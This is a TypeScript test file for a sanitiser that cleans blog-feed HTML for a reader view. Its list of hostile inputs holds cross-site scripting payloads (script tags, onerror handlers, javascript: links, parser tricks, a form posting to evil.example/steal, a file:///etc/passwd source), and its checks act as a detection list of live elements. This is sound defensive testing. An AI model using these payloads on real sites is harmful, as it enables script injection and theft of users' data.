// The reader's page read back by a real HTML parser (jsdom's, as a browser parses it), so that what
// is checked is what a web view would build, not what our own pass thinks it wrote.
import { cleanContent, READER_CSP, readerHtml } from './reader_html';

/**
 * The base that relative addresses resolve against. The expected values below depend on its path:
 * '../pics/a.png' read from /2026/03/ gives /2026/pics/a.png, so changing this address changes
 * them too.
 */
const POST_PAGE = 'https://blog.example/2026/03/ink.html';

/**
 * Wraps the content in the full page, template included, so a test sees how the feed's markup and
 * the template parse together. The title stays fixed at 'Ink' because the hostile cases check it
 * afterwards. DOMParser neither runs scripts nor fires handlers, so hostile content can be parsed
 * here.
 */
function parsed(content: string) {
  const html = readerHtml(
    { title: 'Ink', published: Date.UTC(2026, 2, 5, 12), author: 'Ada', content },
    POST_PAGE
  );
  return new DOMParser().parseFromString(html, 'text/html');
}

/** Everything in the page that could run, reach out or take input. */
function liveParts(page: Document): string[] {
  // Findings are collected as short descriptions rather than a yes or no, so a failed comparison
  // with an empty list shows what got through.
  const found: string[] = [];
  // The walk covers the head as well as the body, so the page's own meta and style elements pass
  // through these checks and need the exceptions below.
  for (const element of Array.from(page.querySelectorAll('*'))) {
    const name = element.localName;
    if (
      [
        'script',
        'iframe',
        'frame',
        'object',
        'embed',
        'form',
        'input',
        'button',
        'textarea',
        'select',
        'link',
        'base',
        'svg',
        'math',
        'video',
        'audio',
      ].includes(name)
    )
      found.push(`<${name}>`);
    // The page's own CSP is also a meta with http-equiv, so only the value refresh counts.
    // Browsers ignore the case of that value, hence the lowercasing.
    if (name === 'meta' && element.getAttribute('http-equiv')?.toLowerCase() === 'refresh')
      found.push('meta refresh');
    if (name === 'style' && element.parentElement?.localName !== 'head') found.push('<style>');
    // The parser has already lowercased attribute names on HTML elements, so the 'on' prefix also
    // catches a handler written as ONCLICK.
    for (const { name: attribute, value } of Array.from(element.attributes)) {
      if (attribute.startsWith('on')) found.push(`${name} ${attribute}`);
      // The one inline style allowed is the shape that startTag writes on images. The pattern is
      // anchored at both ends: 'aspect-ratio: 800 / 600' passes, while the same text followed by
      // another declaration is reported.
      if (attribute === 'style' && !(name === 'img' && /^aspect-ratio: \d+ \/ \d+$/.test(value)))
        found.push(`${name} style=${value}`);
      if (
        ['srcset', 'action', 'formaction', 'background', 'poster', 'xlink:href'].includes(attribute)
      )
        found.push(`${name} ${attribute}`);
    }
    if (name === 'a' && element.hasAttribute('href')) {
      // getAttribute gives the address as written in the page, not resolved by the parser, so a
      // relative link left in the output is reported too. A link that lost its href is harmless
      // here and is skipped by the condition above.
      const href = element.getAttribute('href')!;
      if (!/^(https?:\/\/|mailto:|tel:)/.test(href)) found.push(`a href=${href}`);
    }
    // startTag draws no image without an address, so src is expected on each img; one without it
    // would throw here and fail the test. Inline data: images would be reported as well, so
    // content passed to this check must not rely on them.
    if (name === 'img' && !element.getAttribute('src')!.startsWith('https://'))
      found.push(`img src=${element.getAttribute('src')}`);
  }
  // Only the page's own head: its CSP, charset, referrer, viewport, title and stylesheet.
  if (page.head.querySelectorAll('style').length !== 1) found.push('another stylesheet');
  return found;
}

/**
 * The template writes this div on each page, and the cleaning keeps no class attribute, so feed
 * markup cannot supply another match.
 */
const contentOf = (page: Document) => page.querySelector('.content')!;

// Content as feeds carry it: Blogger's and WordPress's markup, embeds, and what attackers send.
const HOSTILE: [string, string][] = [
  ['a script', '<p>Before</p><script>alert(1)</script><p>After</p>'],
  ['a script with a source', '<script src="https://evil.example/x.js"></script><p>After</p>'],
  ['an unclosed script', '<p>Before</p><SCRIPT type="text/javascript">alert(1)<p>never</p>'],
  ['a split script tag', '<scr<script>ipt>alert(1)</scr</script>ipt><p>After</p>'],
  ['an onerror image', '<img src="x" onerror="alert(1)"><p>After</p>'],
  [
    'an onerror on a slash',
    '<img src=x/onerror=alert(1)><img/src="https://a.example/i.png"/onerror=alert(1)>',
  ],
  [
    'handlers everywhere',
    '<p onclick="alert(1)" onmouseover=alert(1)>Text</p><a href="https://a.example/" ONCLICK="x">a</a>',
  ],
  ['a body onload', '<body onload="alert(1)"><p>Text</p></body>'],
  [
    'a form',
    '<form action="https://evil.example/steal" method="post"><label>Name <input name="n"></label>' +
      '<textarea>typed</textarea><select><option>one</option></select><button formaction="https://evil.example/">Send</button></form><p>After</p>',
  ],
  [
    'a video embed',
    '<iframe width="560" height="315" src="https://www.youtube.com/embed/abc" allowfullscreen></iframe><p>After</p>',
  ],
  [
    'an object and embed',
    '<object data="https://evil.example/x.swf"><embed src="https://evil.example/x.swf"></object><p>After</p>',
  ],
  ['a frameset', '<frameset><frame src="https://evil.example/"></frameset><p>After</p>'],
  [
    'javascript: links',
    '<a href="javascript:alert(1)">a</a><a href="JaVaScRiPt:alert(1)">b</a><a href="jav&#x09;ascript:alert(1)">c</a><a href=" javascript:alert(1)">d</a>',
  ],
  ['data: links', '<a href="data:text/html,<script>alert(1)</script>">a</a>'],
  [
    'a meta refresh and base',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><p>Text</p>',
  ],
  [
    'a stylesheet',
    '<link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style><p style="position:fixed;top:0">Text</p>',
  ],
  [
    'svg with a script',
    '<svg onload="alert(1)"><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg><p>After</p>',
  ],
  [
    'math with a style',
    '<math><mi><style><img src=x onerror=alert(1)></style></mi></math><p>After</p>',
  ],
  [
    'a noscript trick',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript><p>After</p>',
  ],
  [
    'a comment trick',
    '<!--<img src=x onerror=alert(1)>--><p>After</p><!-- unclosed <img src=x onerror=alert(1)>',
  ],
  ['a textarea trick', '<textarea><img src=x onerror=alert(1)></textarea><p>After</p>'],
  [
    'a quoted attribute trick',
    `<a href='https://a.example/" onclick="alert(1)'>a</a><p title="x' onclick='alert(1)">t</p>`,
  ],
  [
    'end tags for the template',
    '</div></div></article></body></html><div onclick="alert(1)">Out?</div><p>After</p>',
  ],
  [
    'an image set',
    '<picture><source srcset="https://a.example/big.png"><img src="https://a.example/i.png" srcset="https://a.example/i2.png 2x" alt="A"></picture>',
  ],
  ['an unterminated tag', '<p>Before</p><img src="https://a.example/i.png" onerror="alert(1)'],
];

describe("the reader's page", () => {
  it.each(HOSTILE)('keeps nothing live of %s', (_kind, content) => {
    const page = parsed(content);
    expect(liveParts(page)).toEqual([]);
    expect(page.title).toBe('Ink');
    // The content stays inside the template: the header is still first, the page ends as ours.
    expect(page.querySelector('article > header > h1')?.textContent).toBe('Ink');
    // The single child is the template's article. If end tags in the content could close the
    // template, what follows them would land beside it. They cannot, because cleanContent ignores
    // an end tag that matches no element it opened itself.
    expect(page.body.children).toHaveLength(1);
  });

  // Only cases with 'After' in their content can be checked for it. The unclosed script, for one,
  // swallows everything to the end of the text, so it has nothing left to keep.
  it.each(HOSTILE.filter(([, content]) => content.includes('After')))(
    'keeps the text after %s',
    (_kind, content) => {
      expect(contentOf(parsed(content)).textContent).toContain('After');
    }
  );

  it('has the strict CSP, the title, the date in English and the author, as text', () => {
    // Months count from zero in Date.UTC, so 2 is March. The byline is formatted in the machine's
    // own time zone, and noon UTC keeps the day at March 5 from UTC-12 to UTC+11.
    const page = parseFromPost({
      title: 'A <b>bold</b> & "quoted" title',
      author: '<i>Ada</i>',
      published: Date.UTC(2026, 2, 5, 12),
      content: '<p>Text</p>',
    });
    const csp = page.querySelector('meta[http-equiv="Content-Security-Policy"]');
    expect(csp?.getAttribute('content')).toBe(READER_CSP);
    // The check above compares the page with the constant itself, so it would pass whatever the
    // policy said. Spelling the policy out here makes a change to it fail until this line is
    // changed as well.
    expect(READER_CSP).toBe("default-src 'none'; img-src https: data:; style-src 'unsafe-inline'");
    // The CSP comes before anything it governs.
    expect(page.head.firstElementChild?.localName).toBe('meta');
    expect(page.head.children[1]).toBe(csp);
    // Getting the markup back as text, tags and quotes included, shows that the title was escaped
    // exactly once.
    expect(page.querySelector('h1')?.textContent).toBe('A <b>bold</b> & "quoted" title');
    expect(page.querySelector('.byline')?.textContent).toBe('March 5, 2026 · <i>Ada</i>');
    expect(page.querySelector('.byline time')?.getAttribute('datetime')).toBe(
      '2026-03-05T12:00:00.000Z'
    );
  });

  it('leaves the byline out when there is no date or author, and survives a date out of range', () => {
    // 9e15 is finite but beyond the 8.64e15 milliseconds a Date can hold. postDate returns null
    // for it, so readerHtml never reaches toISOString, which would throw a RangeError.
    for (const published of [null, 9e15]) {
      const page = parseFromPost({ title: 'T', author: null, published, content: '' });
      expect(page.querySelector('.byline')).toBeNull();
    }
  });

  it('keeps the plain markup: paragraphs, headings, lists, quotes, code, tables, emphasis', () => {
    const content =
      '<h2>Part</h2><p>A <strong>bold</strong> <em>word</em>, <code>code</code>.</p>' +
      '<ul><li>one</li><li>two</li></ul><blockquote>Quoted</blockquote><pre>x = 1</pre>' +
      '<table><tr><td colspan="2">cell</td></tr></table>';
    // Compared as a string, without the parser, because a parser would add a tbody around the
    // table's row and hide whether the cleaning itself had changed anything.
    const clean = cleanContent(content, POST_PAGE);
    expect(clean).toBe(
      '<h2>Part</h2><p>A <strong>bold</strong> <em>word</em>, <code>code</code>.</p>' +
        '<ul><li>one</li><li>two</li></ul><blockquote>Quoted</blockquote><pre>x = 1</pre>' +
        '<table><tr><td colspan="2">cell</td></tr></table>'
    );
  });

  it.each([
    ['https stays', 'https://img.example/a.png', 'https://img.example/a.png'],
    ['http becomes https', 'http://img.example/a.png', 'https://img.example/a.png'],
    ['relative is read against the post', '../pics/a.png', 'https://blog.example/2026/pics/a.png'],
    ['protocol-relative', '//img.example/a.png', 'https://img.example/a.png'],
    ['inline png', 'data:image/png;base64,iVBORw0KGgo=', 'data:image/png;base64,iVBORw0KGgo='],
  ])('images: %s', (_case, src, expected) => {
    const img = contentOf(parsed(`<img src="${src}" alt="A">`)).querySelector('img');
    expect(img?.getAttribute('src')).toBe(expected);
    expect(img?.getAttribute('alt')).toBe('A');
    expect(img?.getAttribute('referrerpolicy')).toBe('no-referrer');
  });

  // An address that is refused makes startTag return null, and cleanContent then writes the alt
  // text where the image stood. SVG is not among the inline image types that imageAddress accepts.
  it.each([
    ['javascript:', 'javascript:alert(1)'],
    ['an html data address', 'data:text/html;base64,PHNjcmlwdD4='],
    ['an svg data address', 'data:image/svg+xml,<svg onload=alert(1)>'],
    ['file:', 'file:///etc/passwd'],
  ])('an image from %s is left out, its alt text kept', (_case, src) => {
    const content = contentOf(parsed(`<p>A <img src="${src}" alt="the swatch"> B</p>`));
    expect(content.querySelector('img')).toBeNull();
    expect(content.textContent).toBe('A the swatch B');
  });

  // Attribute values and alt text are decoded and then escaped again; without the decoding, the
  // escaping would turn &eacute; into visible letters. Ordinary text such as 'B &amp c' is passed
  // on undecoded, and the parser reads its entity.
  it('reads named entities in attributes as the browser would: the alt text kept in place, the title', () => {
    const content = contentOf(
      parsed(
        '<p title="&ldquo;Hi&rdquo; caf&eacute;">A <img src="javascript:x" alt="Caf&eacute; &mdash; view"> B &amp c</p>'
      )
    );
    expect(content.querySelector('p')?.getAttribute('title')).toBe('“Hi” café');
    expect(content.textContent).toBe('A Café — view B & c');
  });

  it('gives an image with a size its shape before it loads; one without, a box of its own', () => {
    const content = contentOf(
      parsed(
        '<img src="https://i.example/a.png" width="800" height="600"><img src="https://i.example/b.png">'
      )
    );
    const [sized, unsized] = Array.from(content.querySelectorAll('img'));
    expect(sized?.getAttribute('style')).toBe('aspect-ratio: 800 / 600');
    expect(sized?.getAttribute('width')).toBe('800');
    expect(unsized?.hasAttribute('style')).toBe(false);
    // The stylesheet gives every image without both sizes a box of fixed shape.
    expect(parsed('').head.querySelector('style')?.textContent).toContain(
      'img:not([width]), img:not([height]) { width: 100%; aspect-ratio: 3 / 2;'
    );
  });

  // An anchor comes out as a full address on the post's own page, because each href is resolved
  // against the base.
  it.each([
    ['a web page', 'https://other.example/p?a=1&b=2', 'https://other.example/p?a=1&b=2'],
    ['a relative page', '/2026/04/next.html', 'https://blog.example/2026/04/next.html'],
    ['an anchor', '#part-2', 'https://blog.example/2026/03/ink.html#part-2'],
    ['mail', 'mailto:ada@blog.example', 'mailto:ada@blog.example'],
    ['a phone number', 'tel:+441234567', 'tel:+441234567'],
  ])('links: %s', (_case, href, expected) => {
    const link = contentOf(
      parsed(`<a href="${href.replace(/&/g, '&amp;')}" target="_blank">x</a>`)
    ).querySelector('a');
    expect(link?.getAttribute('href')).toBe(expected);
    expect(link?.hasAttribute('target')).toBe(false);
  });

  // Without a base, new URL throws on '/x' and resolved turns that into null. The link stays as an
  // element without href, and the image gives way to its alt text.
  it('reads a post whose page is unknown: relative addresses are left out', () => {
    const html = readerHtml(
      { title: 'T', published: null, content: '<a href="/x">x</a><img src="/i.png" alt="i">' },
      null
    );
    const content = new DOMParser().parseFromString(html, 'text/html').querySelector('.content')!;
    expect(content.innerHTML).toBe('<a>x</a>i');
  });
});

describe('cleaning hostile content takes time in proportion to its length', () => {
  // Each of these would make a pass that looks ahead for every tag take quadratic time.
  const MB = 1 << 20;
  // Rounds the count up so the text is at least 1 MB: the 7 characters of '</span>' repeat 149797
  // times, giving 1048579.
  const repeat = (unit: string) => unit.repeat(Math.ceil(MB / unit.length));
  // In the nested case only the first 64 divs go on the stack, so each stray end tag searches at
  // most 64 names instead of some two hundred thousand.
  it.each([
    ['unclosed scripts', repeat('<script>')],
    ['escaped scripts', repeat('&lt;script&gt;')],
    ['unclosed comments', '<p>x</p>' + repeat('<!--')],
    ['unclosed quotes', repeat('<a title="')],
    ['nested elements then stray end tags', repeat('<div>') + repeat('</span>')],
    ['nested dropped elements', repeat('<svg>')],
    ['stray angle brackets', repeat('<<<1')],
    ['tags with many attributes', repeat('<p a=1 b=2 c="3" d=\'4\' e>')],
  ])('%s (1 MB)', (_kind, content) => {
    const started = performance.now();
    cleanContent(content, POST_PAGE);
    // The limit leaves room for slow machines, yet a quadratic pass over a million characters
    // needs about a million million steps and would far exceed it.
    expect(performance.now() - started).toBeLessThan(1500);
  });
});

/**
 * Takes the whole post, unlike parsed, for tests that vary the title, author or date. As a
 * function declaration it is hoisted, so the tests above can call it.
 */
function parseFromPost(post: Parameters<typeof readerHtml>[0]) {
  return new DOMParser().parseFromString(readerHtml(post, POST_PAGE), 'text/html');
}
